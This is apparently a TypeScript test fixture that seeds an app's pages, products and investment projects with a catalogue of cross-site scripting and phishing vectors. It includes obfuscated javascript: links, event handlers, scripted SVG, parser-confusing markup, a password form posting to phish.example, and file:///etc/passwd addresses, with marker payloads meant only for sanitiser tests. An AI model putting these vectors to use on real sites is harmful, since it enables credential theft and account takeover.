/**
 * Hostile content: classic script-injection and phishing vectors, for `seed: { content:
 * 'hostile' }`. Every vector that could run tries to set its own trap on the window
 * (`window.__pwned_<id>`) and to open a dialog naming itself; every vector that could lead
 * somewhere points at `PHISH_ORIGIN/<id>`; every image address names the vector in its text.
 * A browser test can so tell, of each vector, whether it ran, opened a dialog, navigated or
 * loaded anything, wherever the app shows it.
 */
import type { BannerSeed, PageSeed, ProductSeed, ProjectSeed, ServiceSeed } from './content';

/** The window property prefix of the traps. */
export const TRAP_PREFIX = '__pwned_';

/** Where the phishing vectors lead; nothing listens there. */
export const PHISH_ORIGIN = 'https://phish.example';

export interface HostileVector {
  /** Letters, digits and "_": it is part of a JavaScript name. */
  readonly id: string;
  readonly label: string;
  /** html: in every HTML field; image: in image fields; title: in every title and name. */
  readonly kind: 'html' | 'image' | 'title';
  /** The HTML, the image address or the title text. */
  readonly value: string;
}

/** Script that sets the vector's trap and opens a dialog; `on` is the window it reaches. */
function act(id: string, on = 'window'): string {
  return `${on}.${TRAP_PREFIX}${id}=1;${on}.alert('${id}')`;
}

function base64(text: string): string {
  return Buffer.from(text, 'utf8').toString('base64');
}

/** Every character as a decimal character reference: "j" becomes "&#106;". */
function entities(text: string): string {
  return [...text].map((c) => `&#${c.codePointAt(0)};`).join('');
}

/** A one-pixel PNG. */
const PIXEL_PNG =
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==';

function svgImage(id: string): string {
  return (
    'data:image/svg+xml;charset=utf-8,' +
    encodeURIComponent(
      `<svg xmlns="http://www.w3.org/2000/svg" id="${id}" width="8" height="8" onload="${act(id, 'top')}"><rect width="8" height="8"/></svg>`,
    )
  );
}

type Html = (id: string) => string;

/**
 * The HTML vectors. Each begins with a visible line naming it, for a test to wait on. The
 * parser-confusing markup comes last: what follows it may be swallowed.
 */
const HTML_VECTORS: [id: string, label: string, html: Html][] = [
  ['script_tag', 'Script element', (id) => `<p>Before</p><script>${act(id)}</script><p>After</p>`],
  [
    'script_src',
    'Script from a data address',
    (id) => `<script src="data:text/javascript,${encodeURIComponent(act(id))}"></script>`,
  ],
  [
    'img_onerror',
    'Image error handler',
    (id) => `<img src="missing-${id}.png" onerror="${act(id)}" alt="broken">`,
  ],
  [
    'svg_onload',
    'SVG load handler',
    (id) => `<svg onload="${act(id)}"><circle r="4"></circle></svg>`,
  ],
  ['svg_script', 'Script inside SVG', (id) => `<svg><script>${act(id)}</script></svg>`],
  [
    'javascript_link',
    'javascript: link',
    (id) => `<a href="javascript:${act(id)}">Claim your prize</a>`,
  ],
  [
    'javascript_link_disguised',
    'javascript: link in mixed case with white space',
    (id) => `<a href=" &#x09;JaVa&#x0A;ScRiPt:${act(id)}">Update your card</a>`,
  ],
  [
    'javascript_link_entities',
    'Entity-encoded javascript: link',
    (id) => `<a href="${entities('javascript:')}${act(id)}">Verify your account</a>`,
  ],
  [
    'data_link',
    'data: link to a page with a script',
    (id) =>
      `<a href="data:text/html;base64,${base64(`<script>${act(id)}</script>`)}#${id}">Open the document</a>`,
  ],
  [
    'vbscript_link',
    'vbscript: link',
    (id) => `<a href="vbscript:msgbox('${id}')">Open in Explorer</a>`,
  ],
  [
    'phishing_link',
    'Link to another site in a new window',
    (id) =>
      `<a href="${PHISH_ORIGIN}/${id}" target="_blank" rel="opener">Log in to keep your account</a>`,
  ],
  [
    'iframe_javascript',
    'Frame with a javascript: address',
    (id) => `<iframe src="javascript:${act(id, 'parent')}"></iframe>`,
  ],
  [
    'iframe_srcdoc',
    'Frame with srcdoc',
    (id) => `<iframe srcdoc="&lt;script&gt;${act(id, 'parent')}&lt;/script&gt;"></iframe>`,
  ],
  [
    'iframe_phishing',
    'Frame with another site',
    (id) => `<iframe src="${PHISH_ORIGIN}/${id}" width="375" height="600"></iframe>`,
  ],
  [
    'object_data',
    'Object with a data: page',
    (id) =>
      `<object data="data:text/html,${encodeURIComponent(`<script>${act(id, 'parent')}</script>`)}"></object>` +
      `<object type="application/x-shockwave-flash" data="${PHISH_ORIGIN}/${id}.swf"></object>`,
  ],
  [
    'embed_svg',
    'Embed with a scripted SVG',
    (id) => `<embed type="image/svg+xml" src="${svgImage(id)}"><embed src="javascript:${act(id)}">`,
  ],
  [
    'css_expression',
    'CSS expression and script addresses in style',
    (id) =>
      `<div style="width: expression(${act(id)}); background-image: url('javascript:${act(id)}'); behavior: url(#default#time2); -moz-binding: url('${PHISH_ORIGIN}/${id}.xml#x')">Styled text</div>`,
  ],
  [
    'style_element',
    'Style element that imports and hides',
    (id) =>
      `<style>@import url("javascript:${act(id)}"); body { background: url("javascript:${act(id)}"); } * { display: none !important; }</style><p>Text after a style</p>`,
  ],
  [
    'meta_refresh',
    'Meta refresh',
    (id) =>
      `<meta http-equiv="refresh" content="0;url=javascript:${act(id)}">` +
      `<meta http-equiv="refresh" content="1;url=${PHISH_ORIGIN}/${id}">`,
  ],
  [
    'form_action',
    'Password form posting to another site',
    (id) =>
      `<form action="${PHISH_ORIGIN}/${id}" method="post"><p>Your session ended. Enter your password:</p>` +
      `<input type="password" name="password" value="hunter2"><button type="submit">Log in again</button></form>` +
      `<form action="javascript:${act(id)}"><input type="submit" value="Continue"><button formaction="javascript:${act(id)}">Go</button></form>`,
  ],
  [
    'event_handlers',
    'Event handler attributes',
    (id) =>
      `<div onclick="${act(id)}" onmouseover="${act(id)}" onpointerdown="${act(id)}" ontouchstart="${act(id)}">Tap me</div>`,
  ],
  [
    'autofocus_handlers',
    'Handlers that fire on their own',
    (id) =>
      `<input autofocus onfocus="${act(id)}"><details open ontoggle="${act(id)}"><summary>More</summary>Details</details>` +
      `<marquee onstart="${act(id)}">News</marquee><body onload="${act(id)}"><p>Body text</p></body>`,
  ],
  [
    'media_onerror',
    'Audio and video error handlers',
    (id) =>
      `<video src="missing-${id}.mp4" onerror="${act(id)}"><source src="x" onerror="${act(id)}"></video>` +
      `<audio src="missing-${id}.mp3" onerror="${act(id)}"></audio>`,
  ],
  [
    'img_javascript_src',
    'Image with a javascript: address',
    (id) => `<img src="javascript:${act(id)}" alt="x"><img src="file:///etc/passwd#${id}" alt="y">`,
  ],
  [
    'img_data_svg',
    'Image with a scripted SVG data address',
    (id) => `<img src="${svgImage(id)}" width="40" height="40" alt="svg">`,
  ],
  [
    'img_data_png',
    'Image with a PNG data address',
    (id) =>
      `<img src="data:image/png;name=${id};base64,${PIXEL_PNG}" width="40" height="40" alt="png">`,
  ],
  [
    'svg_links',
    'Links inside SVG and MathML',
    (id) =>
      `<svg><a xlink:href="javascript:${act(id)}"><text x="0" y="15">SVG link</text></a>` +
      `<animate onbegin="${act(id)}" attributeName="x" dur="1s"></animate></svg>` +
      `<math><mtext><a href="javascript:${act(id)}">Math link</a></mtext></math>`,
  ],
  [
    'base_href',
    'Base address to another site',
    (id) =>
      `<base href="javascript:${act(id)}//"><base href="${PHISH_ORIGIN}/${id}/">` +
      `<a href="login">Log in</a>`,
  ],
  [
    'link_element',
    'Link elements that load',
    (id) =>
      `<link rel="stylesheet" href="javascript:${act(id)}"><link rel="import" href="${PHISH_ORIGIN}/${id}">` +
      `<link rel="prefetch" href="${PHISH_ORIGIN}/${id}/prefetch">`,
  ],
  [
    'overlay',
    'Full-screen overlay asking for a login',
    () =>
      `<div style="position: absolute; top: -2000px; left: -500px; width: 5000px; height: 10000px; z-index: 2147483647; background-color: #ffffff">` +
      `<p>Your session has expired. Log in again.</p></div>`,
  ],
  [
    'very_long',
    'Very long HTML',
    (id) =>
      Array.from(
        { length: 1200 },
        (_, i) =>
          `<p>Paragraph ${i + 1} with <a href="javascript:${act(id)}">a link</a> and <b>bold</b> text.</p>`,
      ).join('') + `<script>${act(id)}</script>`,
  ],
  [
    'deeply_nested',
    'Deeply nested HTML',
    (id) =>
      '<div>'.repeat(1500) +
      `<span>The innermost line</span><script>${act(id)}</script>` +
      '</div>'.repeat(1500),
  ],
  [
    'malformed_markup',
    'Markup that confuses parsers',
    (id) =>
      `<img """><script>${act(id)}</script>">` +
      `<scr<script>ipt>${act(id)}</scr</script>ipt>` +
      `<!--<img src="--><img src=x onerror="${act(id)}">-->` +
      `<noscript><p title="</noscript><img src=x onerror=${act(id)}>"></noscript>` +
      `<template><script>${act(id)}</script></template><p>Unclosed <b>bold <i>italic`,
  ],
];

const IMAGE_VECTORS: [id: string, label: string, url: Html][] = [
  ['image_javascript', 'javascript: image address', (id) => `javascript:${act(id)}`],
  [
    'image_javascript_disguised',
    'javascript: image address in mixed case with white space',
    (id) => ` \tJaVaScRiPt:${act(id)}`,
  ],
  [
    'image_data_png',
    'PNG data image address',
    (id) => `data:image/png;name=${id};base64,${PIXEL_PNG}`,
  ],
  ['image_data_svg', 'Scripted SVG data image address', svgImage],
  ['image_file', 'file: image address', (id) => `file:///etc/passwd?${id}`],
  ['image_vbscript', 'vbscript: image address', (id) => `vbscript:${id}`],
];

export const TITLE_VECTOR: HostileVector = {
  id: 'title_markup',
  label: 'Markup in titles',
  kind: 'title',
  value: `<img src=x onerror="${act('title_markup')}"><script>${act('title_markup')}</script>`,
};

export const HOSTILE_HTML: readonly HostileVector[] = HTML_VECTORS.map(([id, label, html]) => ({
  id,
  label,
  kind: 'html',
  value: `<p>Vector: ${label}</p>${html(id)}`,
}));

export const HOSTILE_IMAGES: readonly HostileVector[] = IMAGE_VECTORS.map(([id, label, url]) => ({
  id,
  label,
  kind: 'image',
  value: url(id),
}));

/** Every vector: the HTML ones, the image addresses and the markup in titles. */
export const HOSTILE_VECTORS: readonly HostileVector[] = [
  ...HOSTILE_HTML,
  ...HOSTILE_IMAGES,
  TITLE_VECTOR,
];

/** The record that carries every HTML vector at once; the others carry one each. */
export const ALL_AT_ONCE = 'Every vector at once';

export interface HostileRecord {
  /** The readable part of the title: the vector's label, or ALL_AT_ONCE. */
  readonly label: string;
  readonly title: string;
  /** The HTML vectors in its HTML fields. */
  readonly html: readonly HostileVector[];
  readonly image: HostileVector;
}

/**
 * The records of each feed, in id order: first the one with every HTML vector, then one per
 * vector. Their titles carry the title vector; their images go through the image vectors.
 */
export const HOSTILE_RECORDS: readonly HostileRecord[] = [
  { label: ALL_AT_ONCE, html: HOSTILE_HTML },
  ...HOSTILE_HTML.map((v) => ({ label: v.label, html: [v] })),
].map((record, i) => ({
  ...record,
  title: `${record.label} ${TITLE_VECTOR.value}`,
  image: HOSTILE_IMAGES[i % HOSTILE_IMAGES.length],
}));

function htmlOf(record: HostileRecord): string {
  return record.html.map((v) => v.value).join('\n');
}

export const HOSTILE_BANNERS: BannerSeed[] = HOSTILE_IMAGES.map((v) => ({
  title: `${v.label} ${TITLE_VECTOR.value}`,
  description: TITLE_VECTOR.value,
  image: v.value,
}));

export const HOSTILE_PAGES: PageSeed[] = HOSTILE_RECORDS.map((r, i) => ({
  title: r.title,
  icon: HOSTILE_IMAGES[(i + 1) % HOSTILE_IMAGES.length].value,
  image: r.image.value,
  content: htmlOf(r),
}));

export const HOSTILE_PRODUCTS: ProductSeed[] = HOSTILE_RECORDS.map((r) => ({
  name: r.title,
  price: 100,
  marketPrice: 120,
  stockQty: 10,
  type: 'physical',
  details: htmlOf(r),
  image: r.image.value,
}));

export const HOSTILE_SERVICES: ServiceSeed[] = HOSTILE_RECORDS.map((r) => ({
  name: r.title,
  description: htmlOf(r),
  image: r.image.value,
}));

export const HOSTILE_PROJECTS: ProjectSeed[] = HOSTILE_RECORDS.map((r) => ({
  title: r.title,
  shortDescription: htmlOf(r),
  fullDescription: htmlOf(r),
  investmentDetails: htmlOf(r),
  goalAmount: '100000.00',
  raisedAmount: '50000.00',
  unitPrice: '500.00',
  profitRang: '10-12',
  duration: '12 Months',
  category: TITLE_VECTOR.value,
  projected: '৳110,000',
  roiMethod: 'Yearly profit share',
  roi: 11,
  status: 'Running',
  date: '2025-01-01',
  image: r.image.value,
}));
